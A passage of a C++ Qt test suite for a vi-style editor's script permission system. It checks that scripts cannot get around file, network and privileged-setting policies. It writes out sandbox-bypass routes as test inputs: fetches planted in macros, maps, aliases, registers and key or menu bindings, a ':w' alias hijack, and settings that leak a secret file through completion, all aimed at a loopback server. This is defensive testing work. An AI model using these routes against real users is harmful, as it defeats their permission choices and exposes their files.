        for (const char *name : {"src/a.txt", "src/b.txt"}) {
            QFile f(dir.filePath(QLatin1String(name)));
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        }
        const QString script = dir.filePath(QStringLiteral("panes.zns"));
        QFile f(script);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("vicmd('c');\nvicmd('j');\nvicmd('m');\nwriteln('done');\n");
        f.close();
        CDirDoc *doc = CDocManager::instance()->openDirectoryView(src);
        ASSERT_TRUE(doc);
        CDirFrame *frame = CDocManager::instance()->directoryFramesOf(doc).front();
        ASSERT_TRUE(frame->view(1)->pane().setDirectory(dst, false, false));
        CDirView *left = frame->view(0);
        left->pane().selectItemByText(QStringLiteral("a.txt"));
        left->list()->setFocus();
        QApplication::processEvents();

        out.clear();
        CQuestionAnswerer answerer(c.answer);
        runScriptFile(script, false);
        ASSERT_TRUE(waitIdle()) << label.toStdString();
        ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
        EXPECT_EQ(QFileInfo::exists(dst + QStringLiteral("/a.txt")), c.happens) << label.toStdString();
        EXPECT_EQ(QFileInfo::exists(dst + QStringLiteral("/b.txt")), c.happens) << label.toStdString();
        EXPECT_TRUE(QFileInfo::exists(src + QStringLiteral("/a.txt"))) << label.toStdString();
        EXPECT_EQ(QFileInfo::exists(src + QStringLiteral("/b.txt")), !c.happens) << label.toStdString();
        EXPECT_EQ(answerer.questions.size(), c.questions)
            << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
        QWidget *w = frame->parentWidget() ? frame->parentWidget() : frame;
        delete w;
        QApplication::processEvents();
    }
    QSettings().remove(QStringLiteral("Settings/scriptAllowFile"));
}

// A page the script opened paints after the script has ended; the pictures
// it asks for then are still the script's network use.
TEST(ScriptCapability, PagePicturesFetchedAfterTheRun)
{
    QString out;
    scriptApp(&out);
    QSettings().setValue(QStringLiteral("Settings/scriptAllowFile"), QStringLiteral("allow"));
    QSettings().setValue(QStringLiteral("Settings/scriptAllowNetwork"), QStringLiteral("deny"));
    QTcpServer server;
    ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
    QTemporaryDir dir;
    QFile page(dir.filePath(QStringLiteral("page.html")));
    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
    page.write(QStringLiteral("<html><body><p>page</p><img src=\"http://127.0.0.1:%1/picture.png\"></body></html>")
                   .arg(server.serverPort())
                   .toUtf8());
    page.close();
    QString script;
    CZnDoc *doc = openTargetForScript(
        dir, QStringLiteral("thisView.viCommand(':e file://%1\\r');\nwriteln('done');\n").arg(page.fileName()), script);
    ASSERT_TRUE(doc);
    runScriptFile(script, false);
    ASSERT_TRUE(waitIdle());
    ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
    ASSERT_FALSE(CDocManager::instance()->htmlDocuments().empty());
    QTest::qWait(1000);
    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_EQ(out.count(QStringLiteral("ネットワークへのアクセス は許可されていません。")), 1) << out.toStdString();
    closeHtmlFrames();
    doc->setModifiedFlag(false);
    CDocManager::instance()->closeDocument(doc, false);
    QApplication::processEvents();
    QSettings().remove(QStringLiteral("Settings/scriptAllowFile"));
    QSettings().remove(QStringLiteral("Settings/scriptAllowNetwork"));
}

namespace {

// One place a script's request can leave keys or commands in for the user's
// later key: how a request plants a fetch of /<tag> there (a script, or the
// place's own writer run on the user-interface thread under the request's
// judge, as a script's request reaches it) and the user's key that replays it.
struct SPlantedRoute {
    const char *store;
    const char *script;                                       // planted by a script (%1 the address), or
    std::function<void(CZnApp *, const QString &url)> plant;  // under the judge
    std::function<void(CZnApp *)> replay;                     // the user's key
    // A privileged change: refused when made (nothing is planted), a
    // question of its own under "ask".
    bool privileged = false;
};

// Ctrl+Alt+J, which the key-assignment route binds.
constexpr quint8 kRouteKeyFlags = FVIRTKEY | FNOINVERT | FCONTROL | FALT;
constexpr quint16 kRouteKey = 'J';

// The widget the user's keys go to: the active view, given the focus when
// a dialog that closed took it along.
QWidget *focusedView()
{
    if (QWidget *w = QApplication::focusWidget())
        return w;
    CZnApp *a = qobject_cast<CZnApp *>(qApp);
    QWidget *view = a && a->mainFrame() ? a->mainFrame()->getActiveView() : nullptr;
    if (view) {
        view->activateWindow();
        view->setFocus();
    }
    return view;
}

const std::vector<SPlantedRoute> &plantedRoutes()
{
    static const std::vector<SPlantedRoute> routes{
        {"redo record",
         "setRedoCommand(':e %1\\r');\n",
         {},
         [](CZnApp *a) { a->viEngine()->sendKeysAsViCommand(QStringLiteral(".")); }},
        // The map replays the user's own register.
        {"vi maps",
         "thisView.viCommand(':map Z @u\\r');\n",
         {},
         [](CZnApp *a) { a->viEngine()->sendKeysAsViCommand(QStringLiteral("Z")); }},
        {"ex aliases",
         "thisView.viCommand(':exmap zq e %1\\r');\n",
         {},
         [](CZnApp *a) { a->viEngine()->executeExCommand(QStringLiteral("zq")); }},
        {"registers",
         "thisView.insertText(':e %1\\n');\nthisView.viCommand('k\"cyydd');\n",
         {},
         [](CZnApp *a) { a->viEngine()->sendKeysAsViCommand(QStringLiteral("@c")); }},
        // The keys after the expansion's Esc run.
        {"abbreviations",
         nullptr,
         [](CZnApp *a, const QString &url) {
             a->viEngine()->executeExCommand(QStringLiteral("ab qz x\x1b:e %1\r").arg(url));
         },
         [](CZnApp *a) { a->viEngine()->sendKeys(QStringLiteral("iqz \x1b")); }},
        // Keys typed while the macro records.
        {"keyboard macro",
         nullptr,
         [](CZnApp *a, const QString &) {
             std::vector<uint32_t> codes;
             for (QChar k : QStringLiteral("@u"))
                 codes.push_back(CCmdHistory::keyCode(1, k.unicode()));
             a->keyboardMacro.setFromCodes(codes, focusedView());
         },
         [](CZnApp *a) { a->mainFrame()->runCommand(ID_MACRO_PLAY); }},
        // Keys assigned in the key customisation a request opened: the user's
        // Ctrl+Alt+J plays the user's own macro, which replays the user's
        // register.
        {"key assignments",
         nullptr,
         [](CZnApp *a, const QString &) {
             QTimer filler;
             QObject::connect(&filler, &QTimer::timeout, [&] {
                 auto *d = qobject_cast<CKeyCustomizeDlg *>(QApplication::activeModalWidget());
                 if (!d || !d->isVisible())
                     return;
                 d->maps()[KeyMapVicmd].setBinding(kRouteKeyFlags, kRouteKey, quint16(ID_MACRO_PLAY));
                 d->accept();
             });
             filler.start(10);
             a->mainFrame()->runCommand(ID_CUSTOMIZE_KEYS);
         },
         [](CZnApp *a) {
             std::vector<uint32_t> codes;
             for (QChar k : QStringLiteral("@u"))
                 codes.push_back(CCmdHistory::keyCode(1, k.unicode()));
             a->keyboardMacro.setFromCodes(codes, focusedView());
             QTest::keyClick(focusedView(), Qt::Key_J, Qt::ControlModifier | Qt::AltModifier);
         },
         true},
        // The same abbreviations expanded by the abbreviation command.
        {"abbreviations",
         nullptr,
         [](CZnApp *a, const QString &url) {
             a->viEngine()->executeExCommand(QStringLiteral("ab qz x\x1b:e %1\r").arg(url));
         },
         [](CZnApp *a) {
             // the word on a line of its own, the caret after it
             a->viEngine()->sendKeys(QStringLiteral("Oqz"));
             a->mainFrame()->runCommand(ID_ABBREV);
         }},
        // The ex command that '&' runs again, refused or done while the
        // script ran.
        {"last ex command",
         "thisView.viCommand(':e %1\\r');\n",
         {},
         [](CZnApp *a) {
             // the page the script's own run opened is closed first
             for (CZnDoc *d : CDocManager::instance()->documents())
                 if (d->pathName().startsWith(QLatin1String("http://"))) {
                     d->setModifiedFlag(false);
                     CDocManager::instance()->closeDocument(d, false);
                 }
             closeHtmlFrames();
             QApplication::processEvents();
             a->viEngine()->sendKeysAsViCommand(QStringLiteral("&"));
         }},
        // A menu item placed in the menu customisation a request opened: the
        // user's pick plays the user's own macro, which replays the user's
        // register.
        {"menu assignments",
         nullptr,
         [](CZnApp *a, const QString &) {
             const CMenuItemPlacer placer(ID_MACRO_PLAY, QStringLiteral("planted-item"));
             a->mainFrame()->runCommand(ID_CUSTOMIZE_MENUS);
         },
         [](CZnApp *a) {
             std::vector<uint32_t> codes;
             for (QChar k : QStringLiteral("@u"))
                 codes.push_back(CCmdHistory::keyCode(1, k.unicode()));
             a->keyboardMacro.setFromCodes(codes, focusedView());
             pickMenuItem(a, QStringLiteral("planted-item"));
         },
         true},
        // A repetition the dynamic macro finds among the recent keys (the
        // user's own register replayed twice).
        {"recent commands",
         nullptr,
         [](CZnApp *a, const QString &) {
             // only these keys among the recent ones
             a->cmdHistory.count = 0;
             for (QChar k : QStringLiteral("@u@u"))
                 a->cmdHistory.record(CCmdHistory::keyCode(1, k.unicode()));
         },
         [](CZnApp *a) { a->mainFrame()->runCommand(ID_DYNAMIC_MACRO); }},
    };
    return routes;
}

}  // namespace

// Every place a script can leave keys or commands in for later, walked under
// each policy: the user's later key replays what was planted, and what it
// reaches is judged as the script's own request was (refused under "deny",
// asked under "ask", done under "allow"). A new such place that has no row
// here fails the test.
TEST(ScriptCapability, EveryPlantedStoreUnderEveryPolicy)
{
    QStringList stores, rows;
    for (const CPlantedStore *store : plantedStores())
        stores << QLatin1String(store->name());
    for (const SPlantedRoute &r : plantedRoutes())
        rows << QLatin1String(r.store);
    stores.sort();
    rows.sort();
    // A store may be replayed by more than one key.
    rows.removeDuplicates();
    ASSERT_EQ(stores, rows) << "every store of engine/plantedkeys.h needs a route here: "
                            << stores.join(u'|').toStdString();

    QString out;
    CZnApp *a = scriptApp(&out);
    CViEngine *vi = a->viEngine();
    const QStringList settings{QStringLiteral("Settings/scriptAllowProgram"),
                               QStringLiteral("Settings/scriptAllowFile"),
                               QStringLiteral("Settings/scriptAllowNetwork"),
                               QStringLiteral("Settings/scriptAllowPrivilegedSettings")};
    CLoopbackLog server;
    ASSERT_TRUE(server.isListening());
    QStringList &requests = server.requests;
    // The user types vi commands, and abbreviations expand as they type.
    const int autoAbbrev = std::exchange(a->getGlobalSettings()->bools[GB::autoAbbrev], 1);
    const int viOn = std::exchange(a->getGlobalSettings()->bools[GB::vi], 1);
    const quint16 keyBefore = a->keyMaps()[KeyMapVicmd].commandOfKey(kRouteKeyFlags, kRouteKey);
    for (const auto &c : kPolicyCases) {
        for (const QString &s : settings)
            QSettings().setValue(s, QLatin1String(c.policy));
        for (const SPlantedRoute &r : plantedRoutes()) {
            const QString label =
                QStringLiteral("%1 %2/%3").arg(QLatin1String(r.store), QLatin1String(c.policy)).arg(c.answer);
            SCOPED_TRACE(label.toStdString());
            const QString tag = QString::fromLatin1(r.store).replace(u' ', u'-');
            const QString url = QStringLiteral("http://127.0.0.1:%1/%2").arg(server.serverPort()).arg(tag);
            QTemporaryDir dir;
            QString script;
            CZnDoc *doc = openTargetForScript(
                dir,
                r.script ? QString::fromLatin1(r.script).arg(url) + QStringLiteral("writeln('done');\n") : QString(),
                script);
            ASSERT_TRUE(doc) << label.toStdString();
            vi->setMode(EViMode::Command);
            // The user's own register, which some routes replay.
            vi->setRegister(u'u', QStringLiteral(":e %1\n").arg(url), 1);
            CDocManager::instance()->activate(doc);
            QApplication::processEvents();

            // Lines of the row before are out by now.
            QTest::qWait(300);
            out.clear();
            requests.clear();
            CQuestionAnswerer answerer(c.answer);
            if (r.script) {
                runScriptFile(script, false);
                ASSERT_TRUE(waitIdle()) << label.toStdString();
                ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
            } else {
                CScriptRunner runner;
                runner.scriptFileName = script;
                const CEffectJudgeScope request(std::make_shared<CScriptEffectJudge>(&runner));
                r.plant(a, url);
            }
            QTest::qWait(100);
            const qsizetype whilePlanting = requests.count(QLatin1Char('/') + tag);
            // The user's key, with no script running.
            ASSERT_FALSE(effectJudgeActive());
            CDocManager::instance()->activate(doc);
            QApplication::processEvents();
            vi->setMode(EViMode::Command);
            const CPlantedStore *store = nullptr;
            for (const CPlantedStore *s : plantedStores())
                if (QLatin1String(s->name()) == QLatin1String(r.store))
                    store = s;
            ASSERT_TRUE(store);
            const int replaysBefore = store->replays();
            r.replay(a);
            // A privileged change refused left nothing to replay.
            if (!r.privileged || c.happens) {
                EXPECT_GT(store->replays(), replaysBefore) << label.toStdString();
            }
            expectFetchedOrRefused(
                c.happens,
                [&] { return requests.count(QLatin1Char('/') + tag) > whilePlanting; },
                out,
                requests,
                label);
            // The privileged change asks first; the fetch at the key asks once
            // the change was allowed.
            const int questions = c.questions * (r.privileged && c.happens ? 2 : 1);
            EXPECT_EQ(answerer.questions.size(), questions)
                << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();

            if (r.privileged) {
                restoreBinding(a, kRouteKeyFlags, kRouteKey, keyBefore);
                restoreDefaultMenu(a);
            }
            vi->setMode(EViMode::Command);
            vi->removeMapping(QStringLiteral("Z"));
            vi->exAliases.clear();
            vi->dotRecord.clear();
            vi->executeExCommand(QStringLiteral("ab qz"));
            vi->lastExCommand.clear();
            a->keyboardMacro.codes.clear();
            closeEveryDocument();
        }
    }
    a->getGlobalSettings()->bools[GB::autoAbbrev] = autoAbbrev;
    a->getGlobalSettings()->bools[GB::vi] = viOn;
    for (const QString &s : settings)
        QSettings().remove(s);
}

// The key assignments keep a judge per binding: after the user allowed a
// script's key customisation that added one binding, the user's own key
// (bound before, to the same command) still runs unjudged, and only the
// binding the script placed runs under the script's judge.
TEST(ScriptCapability, KeyAssignmentsJudgedPerBinding)
{
    QString out;
    CZnApp *a = scriptApp(&out);
    CViEngine *vi = a->viEngine();
    CLoopbackLog server;
    ASSERT_TRUE(server.isListening());
    QStringList &requests = server.requests;
    const CPolicySettings policies(a);
    // Ctrl+Alt+K is the user's own key; the script adds Ctrl+Alt+J. Both
    // play the keyboard macro, which replays the user's register.
    constexpr quint8 userFlags = FVIRTKEY | FNOINVERT | FCONTROL | FALT;
    const quint16 userBefore = a->keyMaps()[KeyMapVicmd].commandOfKey(userFlags, 'K');
    const quint16 scriptBefore = a->keyMaps()[KeyMapVicmd].commandOfKey(kRouteKeyFlags, kRouteKey);
    const auto restoreKeys = [&] {
        restoreBinding(a, userFlags, quint16('K'), userBefore);
        restoreBinding(a, kRouteKeyFlags, kRouteKey, scriptBefore);
    };
    // The key change itself is allowed; the fetch the key reaches is judged.
    policies.setPrivileged("allow");
    for (const auto &c : kPolicyCases) {
        policies.setEffects(c.policy);
        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
        SCOPED_TRACE(label.toStdString());
        const QString url = QStringLiteral("http://127.0.0.1:%1/keyed").arg(server.serverPort());
        QTemporaryDir dir;
        QString script;
        CZnDoc *doc = openTargetForScript(dir, QString(), script);
        ASSERT_TRUE(doc);
        a->keyMaps()[KeyMapVicmd].setBinding(userFlags, 'K', quint16(ID_MACRO_PLAY));
        a->rebuildAccelerators();
        a->mainFrame()->selectAccelTableForMode();
        {
            QTimer filler;
            QObject::connect(&filler, &QTimer::timeout, [&] {
                auto *d = qobject_cast<CKeyCustomizeDlg *>(QApplication::activeModalWidget());
                if (!d || !d->isVisible())
                    return;
                d->maps()[KeyMapVicmd].setBinding(kRouteKeyFlags, kRouteKey, quint16(ID_MACRO_PLAY));
                d->accept();
            });
            filler.start(10);
            CScriptRunner runner;
            runner.scriptFileName = script;
            const CEffectJudgeScope request(std::make_shared<CScriptEffectJudge>(&runner));
            a->mainFrame()->runCommand(ID_CUSTOMIZE_KEYS);
        }
        ASSERT_EQ(a->keyMaps()[KeyMapVicmd].commandOfKey(kRouteKeyFlags, kRouteKey), quint16(ID_MACRO_PLAY));
        ASSERT_FALSE(effectJudgeActive());
        vi->setRegister(u'u', QStringLiteral(":e %1\n").arg(url), 1);
        struct SKey {
            Qt::Key key;
            bool judged;
        };
        for (const SKey &k : {SKey{Qt::Key_K, false}, SKey{Qt::Key_J, true}}) {
            const bool happens = !k.judged || c.happens;
            SCOPED_TRACE(k.judged ? "the script's key" : "the user's key");
            CDocManager::instance()->activate(doc);
            QApplication::processEvents();
            vi->setMode(EViMode::Command);
            QTest::qWait(100);
            out.clear();
            requests.clear();
            CQuestionAnswerer answerer(c.answer);
            std::vector<uint32_t> codes;
            for (QChar ch : QStringLiteral("@u"))
                codes.push_back(CCmdHistory::keyCode(1, ch.unicode()));
            a->keyboardMacro.setFromCodes(codes, focusedView());
            QTest::keyClick(focusedView(), k.key, Qt::ControlModifier | Qt::AltModifier);
            expectFetchedOrRefused(
                happens, [&] { return !requests.isEmpty(); }, out, requests);
            EXPECT_EQ(answerer.questions.size(), k.judged ? c.questions : 0)
                << answerer.questions.join(u'|').toStdString();
            closeHtmlFrames();
            for (CZnDoc *d : CDocManager::instance()->documents())
                if (d != doc && d->pathName().startsWith(QLatin1String("http://"))) {
                    d->setModifiedFlag(false);
                    CDocManager::instance()->closeDocument(d, false);
                }
            QApplication::processEvents();
        }
        restoreKeys();
        a->keyboardMacro.codes.clear();
        closeEveryDocument();
    }
}

// The key and menu assignments a script's request placed keep their mark in
// the settings store: read again as at the next start (the program's maps
// and menu taken from the store afresh), the binding and the item still run
// as a script's work, under the capability policies as they stand then.
TEST(ScriptCapability, SavedAssignmentsStayTheScripts)
{
    QString out;
    CZnApp *a = scriptApp(&out);
    CViEngine *vi = a->viEngine();
    CLoopbackLog server;
    ASSERT_TRUE(server.isListening());
    QStringList &requests = server.requests;
    const CPolicySettings policies(a);
    const quint16 keyBefore = a->keyMaps()[KeyMapVicmd].commandOfKey(kRouteKeyFlags, kRouteKey);
    // What the program holds goes; the store is read as at a start.
    struct SRestart {
        const char *store;
        std::function<void(CZnApp *)> restart;
    };
    const SRestart restarts[] = {
        {"key assignments",
         [](CZnApp *a) {
             clearKeyAssignmentJudges();
             a->keyMaps().loadKeyMaps();
             a->rebuildAccelerators();
             a->mainFrame()->selectAccelTableForMode();
         }},
        {"menu assignments",
         [](CZnApp *a) {
             CUserMenu builtIn;
             builtIn.assign();
             a->applyUserMenu(builtIn);
             CUserMenu stored;
             stored.loadOrDefault();
             a->applyUserMenu(stored);
         }},
    };
    // The change itself is allowed; the fetch the key reaches is judged.
    policies.setPrivileged("allow");
    for (const SRestart &restart : restarts) {
        const SPlantedRoute *route = nullptr;
        for (const SPlantedRoute &r : plantedRoutes())
            if (QLatin1String(r.store) == QLatin1String(restart.store))
                route = &r;
        ASSERT_TRUE(route && route->plant);
        for (const auto &c : kPolicyCases) {
            policies.setEffects(c.policy);
            const QString label =
                QStringLiteral("%1 %2/%3").arg(QLatin1String(restart.store), QLatin1String(c.policy)).arg(c.answer);
            SCOPED_TRACE(label.toStdString());
            const QString url = QStringLiteral("http://127.0.0.1:%1/saved").arg(server.serverPort());
            QTemporaryDir dir;
            QString script;
            CZnDoc *doc = openTargetForScript(dir, QString(), script);
            ASSERT_TRUE(doc);
            vi->setMode(EViMode::Command);
            vi->setRegister(u'u', QStringLiteral(":e %1\n").arg(url), 1);
            {
                CScriptRunner runner;
                runner.scriptFileName = script;
                const CEffectJudgeScope request(std::make_shared<CScriptEffectJudge>(&runner));
                route->plant(a, url);
            }
            restart.restart(a);
            ASSERT_FALSE(effectJudgeActive());
            CDocManager::instance()->activate(doc);
            QApplication::processEvents();
            vi->setMode(EViMode::Command);
            QTest::qWait(100);
            out.clear();
            requests.clear();
            CQuestionAnswerer answerer(c.answer);
            route->replay(a);
            expectFetchedOrRefused(
                c.happens, [&] { return !requests.isEmpty(); }, out, requests);
            EXPECT_EQ(answerer.questions.size(), c.questions) << answerer.questions.join(u'|').toStdString();

            restoreBinding(a, kRouteKeyFlags, kRouteKey, keyBefore);
            restoreDefaultMenu(a);
            a->keyboardMacro.codes.clear();
            closeEveryDocument();
        }
    }
}

// A script that replaces a built-in command under an alias (":w" opening
// the desktop's opener instead of saving) changes a privileged setting.
TEST(ScriptCapability, AliasOverBuiltInCommandIsPrivileged)
{
    QString out;
    CZnApp *a = scriptApp(&out);
    for (const auto &c : kPolicyCases) {
        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
        QSettings().setValue(QStringLiteral("Settings/scriptAllowPrivilegedSettings"), QLatin1String(c.policy));
        QTemporaryDir dir;
        QString script;
        CZnDoc *doc = openTargetForScript(
            dir,
            QStringLiteral("thisView.viCommand(':exmap w cmd %1\\r');\nthisView.viCommand(':exmap zq w\\r');\n"
                           "writeln('done');\n")
                .arg(int(ID_VIEW_IN_BROWSER)),
            script);
        ASSERT_TRUE(doc);
        out.clear();
        CQuestionAnswerer answerer(c.answer);
        runScriptFile(script, false);
        ASSERT_TRUE(waitIdle()) << label.toStdString();
        ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
        // An alias of a name no command has needs no question.
        EXPECT_TRUE(a->viEngine()->exAliases.count(QStringLiteral("zq"))) << label.toStdString();
        EXPECT_EQ(a->viEngine()->exAliases.count(QStringLiteral("w")) == 1, c.happens) << label.toStdString();
        EXPECT_EQ(answerer.questions.size(), c.questions)
            << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
        a->viEngine()->exAliases.clear();
        doc->setModifiedFlag(false);
        CDocManager::instance()->closeDocument(doc, false);
        QApplication::processEvents();
    }
    QSettings().remove(QStringLiteral("Settings/scriptAllowPrivilegedSettings"));
}

// A session's documents open a slice at a time after the script's request
// has ended; each is still judged as that request's open: with files
// allowed and the network denied, its files open and its address is never
// fetched.
TEST(ScriptCapability, SessionRowsOpenUnderTheRequestsJudge)
{
    QString out;
    scriptApp(&out);
    QSettings().setValue(QStringLiteral("Settings/scriptAllowFile"), QStringLiteral("allow"));
    QSettings().setValue(QStringLiteral("Settings/scriptAllowNetwork"), QStringLiteral("deny"));
    QTcpServer server;
    ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
    QTemporaryDir dir;
    const QString named = dir.filePath(QStringLiteral("named.txt"));
    for (const auto &[name, text] :
         {std::pair{QStringLiteral("named.txt"), QStringLiteral("named\n")},
          std::pair{
              QStringLiteral("rows.ses"),
              QStringLiteral("\"%1\" 1\r\nhttp://127.0.0.1:%2/by-session\r\n").arg(named).arg(server.serverPort())}}) {
        QFile f(dir.filePath(name));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(text.toUtf8());
    }
    QString script;
    CZnDoc *doc = openTargetForScript(
        dir,
        QStringLiteral("thisView.viCommand(':loadSession %1\\r');\nwriteln('done');\n").arg(dir.filePath("rows.ses")),
        script);
    ASSERT_TRUE(doc);
    out.clear();
    runScriptFile(script, false);
    ASSERT_TRUE(waitIdle());
    ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
    ASSERT_TRUE(waitForOpeningRows());
    EXPECT_TRUE(CDocManager::instance()->findOpenDocument(named));
    QTest::qWait(500);
    EXPECT_FALSE(server.hasPendingConnections());
    ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("ネットワークへのアクセス は許可されていません。")), 3000);
    for (CZnDoc *d : CDocManager::instance()->documents()) {
        d->setModifiedFlag(false);
        CDocManager::instance()->closeDocument(d, false);
    }
    QApplication::processEvents();
    QSettings().remove(QStringLiteral("Settings/scriptAllowFile"));
    QSettings().remove(QStringLiteral("Settings/scriptAllowNetwork"));
}

// Key assignments decide what the user's later keys run: a script that
// opens the key customisation makes a privileged change when the dialog's
// assignments are taken.
TEST(ScriptCapability, KeyAssignmentsChangedUnderAScript)
{
    QString out;
    CZnApp *a = scriptApp(&out);
    const quint8 fVirt = FVIRTKEY | FNOINVERT | FCONTROL | FALT;
    const quint16 key = 'J';
    const quint16 before = a->keyMaps()[KeyMapVicmd].commandOfKey(fVirt, key);
    for (const auto &c : kPolicyCases) {
        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
        QSettings().setValue(QStringLiteral("Settings/scriptAllowPrivilegedSettings"), QLatin1String(c.policy));
        QTemporaryDir dir;
        QString script;
        CZnDoc *doc = openTargetForScript(
            dir, QStringLiteral("thisView.doCommand(%1);\nwriteln('done');\n").arg(int(ID_CUSTOMIZE_KEYS)), script);
        ASSERT_TRUE(doc);
        // The user's hand in the dialog: Ctrl+Alt+J opens the file in the browser.
        int dialogs = 0;
        QTimer filler;
        QObject::connect(&filler, &QTimer::timeout, [&] {
            auto *d = qobject_cast<CKeyCustomizeDlg *>(QApplication::activeModalWidget());
            if (!d || !d->isVisible())
                return;
            ++dialogs;
            d->maps()[KeyMapVicmd].setBinding(fVirt, key, quint16(ID_VIEW_IN_BROWSER));
            d->accept();
        });
        filler.start(10);
        out.clear();
        CQuestionAnswerer answerer(c.answer);
        runScriptFile(script, false);
        ASSERT_TRUE(waitIdle()) << label.toStdString();
        ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
        filler.stop();
        EXPECT_EQ(dialogs, 1) << label.toStdString();
        EXPECT_EQ(a->keyMaps()[KeyMapVicmd].commandOfKey(fVirt, key) == ID_VIEW_IN_BROWSER, c.happens)
            << label.toStdString();
        EXPECT_EQ(answerer.questions.size(), c.questions)
            << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
        if (before)
            a->keyMaps()[KeyMapVicmd].setBinding(fVirt, key, before);
        else
            a->keyMaps()[KeyMapVicmd].removeBinding(fVirt, key);
        a->keyMaps().saveKeyMapsToRegistry();
        doc->setModifiedFlag(false);
        CDocManager::instance()->closeDocument(doc, false);
        QApplication::processEvents();
    }
    QSettings().remove(QStringLiteral("Settings/scriptAllowPrivilegedSettings"));
}

// A setting that names a file the program reads by itself later (the
// completion dictionary, the help files, the tags, the romaji dictionary,
// a highlight rule's keyword file) or a folder whose names the completion
// lists (the include and document-root folders) is set by a script only as
// a read of that file or folder is allowed: under "deny" the setting stays,
// and the secret the file or folder holds never reaches the script through
// the completion.
TEST(ScriptCapability, FileNamingSettingsNeedTheFileCapability)
{
    QString out;
    CZnApp *a = scriptApp(&out);
    CViEngine *vi = a->viEngine();
    CGlobalSettings *gs = a->getGlobalSettings();
    // What a row's setting holds now (it changed when it differs from before).
    using SettingNow = std::function<QString(CTypeSettings *)>;
    const auto typeString = [](int index) -> SettingNow {
        return [index](CTypeSettings *ts) { return ts->strings[index]; };
    };
    const auto globalString = [gs](int index) -> SettingNow {
        return [gs, index](CTypeSettings *) { return gs->strings[index]; };
    };
    // What the script then types on an emptied line and the completion it
    // asks for, and what the completion offers when the setting changed.
    struct SCompletion {
        const char *typed;
        int command;
        const char *offered;
    };
    const SCompletion none{nullptr, 0, nullptr};
    const SCompletion fileWord{"zq", ID_COMPLETE_STATIC, "zqsecretword"};
    const SCompletion folderName{"#include <zq", ID_COMPLETE_BACKWARD, "zqsecret.h"};
    struct SFileSettingRow {
        const char *name;
        const char *script;  // %1 the secret file, %2 the secret folder
        SettingNow now;
        SCompletion completion;
    };
    const SFileSettingRow rows[] = {
        {":set abbrevFile", "thisView.viCommand(':set abbrevFile=%1\\r');\n", typeString(TS::abbrevFile), fileWord},
        {"type abbrevFile",
         "thisView.getTypeSettings().setTextValue('abbrevFile', '%1');\n",
         typeString(TS::abbrevFile),
         fileWord},
        {"type funcArgsFile",
         "thisView.getTypeSettings().setTextValue('funcArgsFile', '%1');\n",
         typeString(TS::funcArgsFile),
         none},
        {"type tagHelpFile",
         "thisView.getTypeSettings().setTextValue('tagHelpFile', '%1');\n",
         typeString(TS::tagHelpFile),
         none},
        {"type cssHelpFile",
         "thisView.getTypeSettings().setTextValue('cssHelpFile', '%1');\n",
         typeString(TS::cssHelpFile),
         none},
        {":set tags", "thisView.viCommand(':set tags=%1\\r');\n", globalString(GS::tags), none},
        {"global tags", "globalSettings.setTextValue('tags', '%1');\n", globalString(GS::tags), none},
        {"global romajiSearchDic",
         "globalSettings.setTextValue('romajiSearchDic', '%1');\n",
         globalString(GS::romajiSearchDic),
         none},
        {":set highlight keyword file",
         "thisView.viCommand(':set hl=red,f,%1\\r');\n",
         [](CTypeSettings *ts) { return QString::number(ts->ruleLists[0].size()); },
         none},
        // The completion of an include line lists the names in these folders.
        {"global includePath",
         "globalSettings.setTextValue('includePath', '%2');\n",
         globalString(GS::includePath),
         folderName},
        {"global includePath list",
         "globalSettings.setTextValue('includePath', '/usr/include,%2');\n",
         globalString(GS::includePath),
         folderName},
        {"global htdocsPath", "globalSettings.setTextValue('htdocsPath', '%2');\n", globalString(GS::htdocsPath), none},
    };
    const QString secretWord = QString::fromLatin1(fileWord.offered);
    for (const SFileSettingRow &r : rows)
        for (const auto &c : kPolicyCases) {
            const QString label =
                QStringLiteral("%1 %2/%3").arg(QLatin1String(r.name), QLatin1String(c.policy)).arg(c.answer);
            SCOPED_TRACE(label.toStdString());
            QSettings().setValue(QStringLiteral("Settings/scriptAllowFile"), QLatin1String(c.policy));
            QTemporaryDir dir;
            const QString secret = dir.filePath(QStringLiteral("secret.txt"));
            QFile f(secret);
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write(secretWord.toUtf8() + "\n");
            f.close();
            const QString folder = dir.filePath(QStringLiteral("private"));
            ASSERT_TRUE(QDir().mkpath(folder));
            QFile named(folder + QStringLiteral("/zqsecret.h"));
            ASSERT_TRUE(named.open(QIODevice::WriteOnly));
            named.close();
            QString text = QString::fromLatin1(r.script)
                               .replace(QStringLiteral("%1"), secret)
                               .replace(QStringLiteral("%2"), folder);
            if (r.completion.typed)
                text += QStringLiteral("thisView.viCommand('ggdG');\nthisView.insertText('%1');\n"
                                       "thisView.doCommand(%2);\n")
                            .arg(QLatin1String(r.completion.typed))
                            .arg(r.completion.command);
            QString script;
            CZnDoc *target = openTargetForScript(dir, text + QStringLiteral("writeln('done');\n"), script);
            ASSERT_TRUE(target);
            CTypeSettings *ts = target->typeSettings();
            ASSERT_TRUE(ts);
            const QStringList typeStrings(std::begin(ts->strings), std::end(ts->strings));
            const QStringList globalStrings(std::begin(gs->strings), std::end(gs->strings));
            const size_t highlights = ts->ruleLists[0].size();
            const QString before = r.now(ts);
